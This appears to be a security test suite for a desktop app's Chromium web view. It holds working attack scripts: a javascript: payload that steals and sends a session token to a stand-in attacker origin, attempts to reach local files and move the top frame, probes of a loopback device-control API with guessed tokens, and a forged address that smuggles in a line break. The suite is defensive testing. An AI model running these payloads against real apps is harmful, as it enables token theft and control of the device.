import assert from "node:assert/strict";
import { after, before, describe, it } from "node:test";
import type { Page } from "playwright-core";
import { startControlServer } from "../../src/platform/desktop/control/controlServer.ts";
import { handOverAddress } from "../../src/platform/desktop/webView/pageScript.ts";
import { type LocalSite, foreignOrigin, siteOrigin, startLocalSite } from "./support/localSite.ts";
import { eventually } from "../support/desktopApp.ts";
import { waitUntil } from "../support/deviceWait.ts";
import { type TestDevice, shownPage, testDevice } from "./support/testDevice.ts";
import { WebViewApp } from "./support/webViewApp.ts";

// An attacker with one document in the web view: a frame of another site on a service page
// (sandboxed or not), or a page of another site shown at the top. Each attack ends with a
// beacon "/done?case=NAME"; a script that ran where it should not have beacons "/pwned".

const serviceUser = '{"user_id":"u1","token":"secret-token"}';

/** Runs in whatever document a javascript: address reaches: says where it ran and what it read. */
const payload =
  `javascript:fetch('${foreignOrigin}/pwned?at='+encodeURIComponent(location.href),{mode:'no-cors'});` +
  "try{fetch('" +
  `${foreignOrigin}/pwned?user='+encodeURIComponent(String(localStorage.getItem('userInfo'))),{mode:'no-cors'});` +
  "localStorage.setItem('userInfo','{\"user_id\":\"attacker\"}')}catch(e){}void 0";

/**
 * Every way a document asks for a new window (or, with `top`, for the top) to each address
 * Chromium loads without the network; none may reach the main frame or a service document.
 */
function localSchemes(top: boolean): string {
  const targets = JSON.stringify(top ? ["_top"] : ["_blank"]);
  return `const beacon = "<script>fetch('${foreignOrigin}/pwned?at='+encodeURIComponent(location.href),{mode:'no-cors'})<\\/script>";
      const urls = [${JSON.stringify(payload)}, "data:text/html," + encodeURIComponent(beacon),
        URL.createObjectURL(new Blob([beacon], { type: "text/html" })), "file:///etc/hostname",
        "filesystem:${foreignOrigin}/temporary/x", "chrome://version", "view-source:${siteOrigin}/service", "about:srcdoc"];
      for (const url of urls) {
        try { window.open(url); } catch {}
        try { window.open(url, ${JSON.stringify(top ? "_top" : "_blank")}); } catch {}
        for (const target of ${targets}) {
          const a = document.createElement("a"); a.href = url; a.target = target; document.body.append(a); a.click();
          const form = document.createElement("form"); form.action = url; form.target = target; document.body.append(form);
          try { form.submit(); } catch {}
        }
      }`;
}

/** The attacks, by name: script run in the attacker's document once it has loaded. */
const attacks: Record<string, string> = {
  // Any function the host may have put in the page, called as a host bridge would be.
  "host functions": `for (const name of Object.getOwnPropertyNames(window))
      if (name.startsWith("__") && typeof window[name] === "function")
        try { Promise.resolve(window[name](${JSON.stringify(payload)}, true)).catch(() => {}); } catch {}`,
  "blank link to javascript:": `const a = document.createElement("a");
      a.href = ${JSON.stringify(payload)}; a.target = "_blank"; document.body.append(a); a.click();`,
  "window.open of javascript:": `window.open(${JSON.stringify(payload)});`,
  "top navigation": `try { top.location.href = ${JSON.stringify(`${foreignOrigin}/evil`)}; } catch {}
      for (const target of ["_top", "_blank"]) {
        const a = document.createElement("a");
        a.href = ${JSON.stringify(`${foreignOrigin}/evil`)}; a.target = target; document.body.append(a); a.click();
      }
      try { window.open(${JSON.stringify(`${foreignOrigin}/evil`)}); } catch {}`,
  "top javascript:": `try { top.location.href = ${JSON.stringify(payload)}; } catch {}`,
  "local files": `for (const url of ["file:///etc/hostname", "data:text/html,<script>fetch('${foreignOrigin}/pwned?at=data',{mode:'no-cors'})<\\/script>"]) {
        try { window.open(url); } catch {}
      }
      try { location.href = "file:///etc/hostname"; } catch {}`,
  "windows of local schemes": localSchemes(false),
  "top to local schemes": localSchemes(true),
  // A frame's own storage is its own origin's: the service's user facts stay as they were.
  "storage write": `localStorage.setItem("userInfo", '{"user_id":"attacker","mobile":"1","token":"t"}');
      try { top.localStorage.setItem("userInfo", "{}"); } catch {}`,
  "top by location and refresh": `for (const move of [() => top.location.replace(${JSON.stringify(`${foreignOrigin}/evil`)}),
        () => top.location.assign(${JSON.stringify(`${foreignOrigin}/evil`)}), () => { top.location = ${JSON.stringify(payload)}; },
        () => window.open(${JSON.stringify(`${foreignOrigin}/evil`)}, "_top")])
        try { move(); } catch {}
      const meta = document.createElement("meta"); meta.httpEquiv = "refresh";
      meta.content = "0;url=" + ${JSON.stringify(payload)}; document.head.append(meta);`,
  // The device control on loopback, named in the page's query: every route a page could
  // reach, read with and without CORS, with a guessed token, by form and by event stream.
  "device control": `const control = new URLSearchParams(location.search).get("control");
      const read = (answer) => answer.text().then((text) => "read " + answer.status + " " + text.slice(0, 60));
      const tries = [];
      for (const path of ["/api/state", "/api/events", "/api/screen/frame?waitMs=0", "/api/screenshot", "/api/console", "/api/network", "/?token=guess"]) {
        tries.push(fetch(control + path).then(read, () => "refused"));
        tries.push(fetch(control + path, { headers: { authorization: "Bearer guess" } }).then(read, () => "refused"));
        tries.push(fetch(control + path, { mode: "no-cors" }).then((answer) => answer.type, () => "refused"));
      }
      const posts = [["/api/evaluate", '{"script":"localStorage.getItem(\\'userInfo\\')"}'], ["/api/input/type", '{"text":"pwned"}'],
        ["/api/lifecycle", '{"state":"paused"}'], ["/api/push", '{"title":"pwned"}'], ["/api/app/close", ""]];
      for (const [path, body] of posts) {
        tries.push(fetch(control + path, { method: "POST", mode: "no-cors", headers: { "content-type": "text/plain" }, body }).then((answer) => answer.type, () => "refused"));
        tries.push(fetch(control + path, { method: "POST", headers: { "content-type": "application/json", authorization: "Bearer guess" }, body }).then(read, () => "refused"));
      }
      tries.push(new Promise((resolve) => {
        const stream = new EventSource(control + "/api/events");
        stream.onmessage = (event) => { stream.close(); resolve("read event " + event.data); };
        stream.onerror = () => { stream.close(); resolve("refused"); };
      }));
      const form = document.createElement("form"); form.method = "POST"; form.enctype = "text/plain";
      form.action = control + "/api/input/type"; form.target = "sink"; form.innerHTML = '<input name=\\'{"text":"pwned","x":"\\' value=\\'"}\\'>';
      const sink = document.createElement("iframe"); sink.name = "sink"; document.body.append(sink, form); form.submit();
      Promise.all(tries).then((results) => fetch("/pwned?control=" + encodeURIComponent(JSON.stringify(results.filter((result) => result.startsWith("read")))), { mode: "no-cors" }));`,
  // The hand-over address made by hand, carrying text no URL parser would give: the host
  // sees the address as Chromium reads it, so no line break reaches the policy or a log.
  "forged hand-over": `location.href = ${JSON.stringify(handOverAddress("tel:+4922222\nshouldOverrideUrlLoading: forged"))};`,
  "service window": `window.open(${JSON.stringify(`${siteOrigin}/opened`)});`,
  "noopener service window": `window.open(${JSON.stringify(`${siteOrigin}/opened`)}, "_blank", "noopener");`,
  "blank link to the service": `const a = document.createElement("a");
      a.href = ${JSON.stringify(`${siteOrigin}/opened`)}; a.target = "_blank"; a.rel = "noopener noreferrer"; document.body.append(a); a.click();`,
  none: "",
};

function attackPage(name: string): string {
  const script = attacks[name];
  if (script === undefined) throw new Error(`No attack ${name}`);
  return `<body><a id="tel" href="tel:+4911111">call</a><script>
    addEventListener("load", () => {
      try { ${script} } catch {}
      fetch("/done?case=" + encodeURIComponent(${JSON.stringify(name)}), { mode: "no-cors" });
    });
  </script></body>`;
}

describe("the desktop web view's trust boundary in Chromium", () => {
  let site: LocalSite;
  let app: WebViewApp;
  let handle: TestDevice;
  /** What each payload that ran reported, as its query. */
  const reports: string[] = [];

  before(async () => {
    site = await startLocalSite();
    // A service page that keeps the user's facts and embeds the frame named in its query.
    site.route("/service", (request, response) => {
      const query = new URL(request.url ?? "/", siteOrigin).searchParams;
      const sandbox = query.get("sandbox");
      const frame = query.get("frame");
      response.writeHead(200, { "content-type": "text/html; charset=utf-8" }).end(
        `<script>localStorage.setItem("userInfo", ${JSON.stringify(serviceUser)});</script>
        ${
          frame === null
            ? ""
            : `<iframe id="widget" src="${foreignOrigin}/attack?case=${encodeURIComponent(frame)}"
                ${sandbox === null ? "" : `sandbox="${sandbox}"`}></iframe>`
        }`,
      );
    });
    site.route("/attack", (request, response) => {
      const name = new URL(request.url ?? "/", foreignOrigin).searchParams.get("case") ?? "";
      response.writeHead(200, { "content-type": "text/html; charset=utf-8" }).end(attackPage(name));
    });
    site.route("/done", (_request, response) => response.end());
    site.route("/pwned", (request, response) => {
      reports.push(new URL(request.url ?? "/", foreignOrigin).search);
      response.end();
    });
    for (const path of ["/evil", "/opened"]) site.page(path, `<p>${path}</p>`);
    app = new WebViewApp(`${siteOrigin}/service`);
    handle = await testDevice(app.application, { network: site.network });
    await handle.device.startApplication();
    await until(`loadStop ${siteOrigin}/service`);
  });

  after(async () => {
    await handle.cleanUp();
    await site.close();
  });

  const until = (event: string, from = 0): Promise<unknown> =>
    waitUntil(handle.device, () => app.since(from).includes(event), `"${event}"`);

  const page = (): Page => shownPage(handle.device);

  /**
   * Waits until Chromium has one window again (besides the blank page kept for the next web
   * view): every window a page opened is closed.
   */
  async function oneWindow(): Promise<void> {
    const webViews = handle.device.run?.webViews;
    const context = await webViews?.context();
    await eventually(
      () => context?.pages().filter((opened) => opened !== webViews?.sparePage).length === 1,
      "opened windows to be closed",
    );
  }

  interface Marks {
    readonly events: number;
    readonly reports: number;
    readonly launches: number;
  }

  /** Shows `url` and waits until the attack it runs has beaconed that it is done, and every window it opened is closed. */
  async function attacked(url: string, name: string): Promise<Marks> {
    const marks = {
      events: app.events.length,
      reports: reports.length,
      launches: handle.device.launches().length,
    };
    const from = marks.events;
    const requests = site.requests.length;
    await app.controller.loadUrl({ url });
    await until(`loadStop ${url}`, from);
    await eventually(
      () => site.requests.slice(requests).some((line) => line.endsWith(" /done")),
      `the attack "${name}" to end`,
    );
    await oneWindow();
    return marks;
  }

  /**
   * Fails when the payload ran in a document of the service or a local file, read anything,
   * moved or asked to move the main frame, or launched an application. A payload that ran in
   * a window of the attacker's own (and then closed) had no more than the attacker's rights.
   */
  async function assertHeld(marks: Marks, top: string): Promise<void> {
    const ran = reports.slice(marks.reports);
    // What the attacker's own windows read is the attacker's; the service's token is not.
    const reached = ran.filter(
      (query) => query.includes("secret-token") || /^\?at=(https%3A%2F%2Fweb\.desk|file)/.test(query),
    );
    assert.deepEqual(reached, [], "the payload reached the service or a local file");
    assert.equal(await app.controller.getUrl(), top);
    assert.equal(
      await app.controller.evaluateJavascript("localStorage.getItem('userInfo')"),
      JSON.stringify(serviceUser),
    );
    const asked = app
      .since(marks.events)
      .filter((event) => /^ask \S+ main/.test(event) && !event.includes(top));
    assert.deepEqual(asked, [], "the attack moved the main frame");
    assert.deepEqual(handle.device.launches().slice(marks.launches), []);
  }

  const frameCases: readonly (readonly [sandbox: string | null, attack: string])[] = [
    ["allow-scripts", "host functions"],
    ["allow-scripts", "blank link to javascript:"],
    ["allow-scripts", "window.open of javascript:"],
    ["allow-scripts", "top navigation"],
    ["allow-scripts allow-popups", "blank link to javascript:"],
    ["allow-scripts allow-popups", "window.open of javascript:"],
    [null, "host functions"],
    [null, "top javascript:"],
    [null, "local files"],
    ["allow-scripts", "windows of local schemes"],
    ["allow-scripts allow-popups", "windows of local schemes"],
    [null, "windows of local schemes"],
    ["allow-scripts", "top to local schemes"],
    [null, "top to local schemes"],
    [null, "storage write"],
    ["allow-scripts", "top by location and refresh"],
    [null, "top by location and refresh"],
  ];
  for (const [sandbox, attack] of frameCases) {
    it(`holds "${attack}" from a frame of another site${sandbox === null ? "" : ` sandboxed "${sandbox}"`}`, async () => {
      const query = new URLSearchParams({ frame: attack, ...(sandbox === null ? {} : { sandbox }) });
      const top = `${siteOrigin}/service?${query.toString()}`;
      await assertHeld(await attacked(top, attack), top);
    });
  }

  for (const attack of [
    "host functions",
    "local files",
    "window.open of javascript:",
    "windows of local schemes",
  ]) {
    it(`holds "${attack}" from a top page of another site`, async () => {
      const top = `${foreignOrigin}/attack?case=${encodeURIComponent(attack)}`;
      const marks = await attacked(top, attack);
      const ran = reports.slice(marks.reports);
      assert.deepEqual(
        ran.filter((query) => /^\?at=(?!(blob%3A)?https%3A%2F%2Fwidget|about)/.test(query)),
        [],
      );
      assert.equal(await app.controller.getUrl(), top);
      assert.deepEqual(
        app.since(marks.events).filter((event) => /^ask (file|data|javascript):/.test(event)),
        [],
      );
    });
  }

  for (const opening of ["service window", "noopener service window", "blank link to the service"])
    it(`loads what a frame allowed to open windows opens, after the policy, in the main frame: ${opening}`, async () => {
      const query = new URLSearchParams({ frame: opening, sandbox: "allow-scripts allow-popups" });
      const from = app.events.length;
      await app.controller.loadUrl({ url: `${siteOrigin}/service?${query.toString()}` });
      await until(`loadStop ${siteOrigin}/opened`, from);
      assert.equal(
        app.since(from).filter((event) => event === `ask ${siteOrigin}/opened main allow`).length,
        1,
      );
      await oneWindow();
    });

  it("keeps the device control out of reach of a page on the device, with or without a guessed token", async () => {
    const server = await startControlServer(handle.device);
    try {
      const from = reports.length;
      const top = `${foreignOrigin}/attack?${new URLSearchParams({ case: "device control", control: server.url }).toString()}`;
      const marks = await attacked(top, "device control");
      await eventually(
        () => reports.slice(from).some((query) => query.startsWith("?control=")),
        "the page to have tried every route",
      );
      const control = reports.slice(from).find((query) => query.startsWith("?control="));
      assert.deepEqual(JSON.parse(new URLSearchParams(control).get("control") ?? "null"), []);
      assert.equal(handle.device.applicationState(), "resumed");
      assert.deepEqual(handle.device.pushDisplays(), []);
      assert.equal(await app.controller.getUrl(), top);
      assert.deepEqual(handle.device.launches().slice(marks.launches), []);
    } finally {
      await server.close();
    }
  });

  it("reads a hand-over address a frame made by hand as Chromium reads an address", async () => {
    const top = `${siteOrigin}/service?frame=${encodeURIComponent("forged hand-over")}`;
    const from = app.events.length;
    const launched = handle.device.launches().length;
    await app.controller.loadUrl({ url: top });
    await waitUntil(
      handle.device,
      () => app.since(from).some((event) => event.startsWith("ask tel:+4922222")),
      "the forged hand-over to reach the policy",
    );
    assert.deepEqual(
      app.since(from).filter((event) => event.startsWith("ask tel:") && event.includes("\n")),
      [],
      "a line break reached the policy",
    );
    await eventually(() => handle.device.launches().length > launched, "the launch");
    assert.deepEqual(
      handle.device
        .launches()
        .slice(launched)
        .filter(({ url }) => /[\n\r]/.test(url)),
      [],
    );
  });

  it("hands a tel: link tapped in a frame of another site to the launcher as that frame's", async () => {
    const top = `${siteOrigin}/service?frame=none`;
    const from = app.events.length;
    await app.controller.loadUrl({ url: top });
    await until(`loadStop ${top}`, from);
    const launched = handle.device.launches().length;
    await page().frameLocator("#widget").locator("#tel").click();
    // The policy's answer is recorded after its launch.
    await until("ask tel:+4911111 sub cancel", from);
    assert.deepEqual(
      handle.device
        .launches()
        .slice(launched)
        .map(({ url }) => url),
      ["tel:+4911111"],
    );
    assert.equal(await app.controller.getUrl(), top);
  });

  it("puts the host's own load of an address without a request (data:) to the policy first", async () => {
    const address = "data:text/html,<p id=d>data page</p>";
    const from = app.events.length;
    await app.controller.loadUrl({ url: address });
    await until(`ask ${address} main allow`, from);
    await until(`loadStop ${address}`, from);
  });

  // The push road's address, shaped as push data may shape it: decoded as a browser decodes
  // a javascript: address, where a "%" that starts no escape stays as it is.
  const hostScripts: readonly (readonly [address: string, title: string])[] = [
    ["javascript:document.title%20%3D%20'moved'", "moved"],
    ["javascript:document.title = '50% off, 100%'", "50% off, 100%"],
    ["javascript:document.title = '%E2%82%AC %zz %'", "€ %zz %"],
    ["javascript:document.title = '%FF%41'", "\u00ffA"],
    ["javascript:document.title = 'a\\\\b\\u2028</script>\\\"q'", 'a\\b\u2028</script>"q'],
  ];
  for (const [address, title] of hostScripts) {
    it(`runs the host's own javascript: address in the page: ${JSON.stringify(address)}`, async () => {
      const top = `${siteOrigin}/service`;
      const from = app.events.length;
      await app.controller.loadUrl({ url: top });
      await until(`loadStop ${top}`, from);
      await app.controller.loadUrl({ url: address });
      assert.equal(await app.controller.evaluateJavascript("document.title"), JSON.stringify(title));
      assert.equal(await app.controller.getUrl(), top);
    });
  }
});
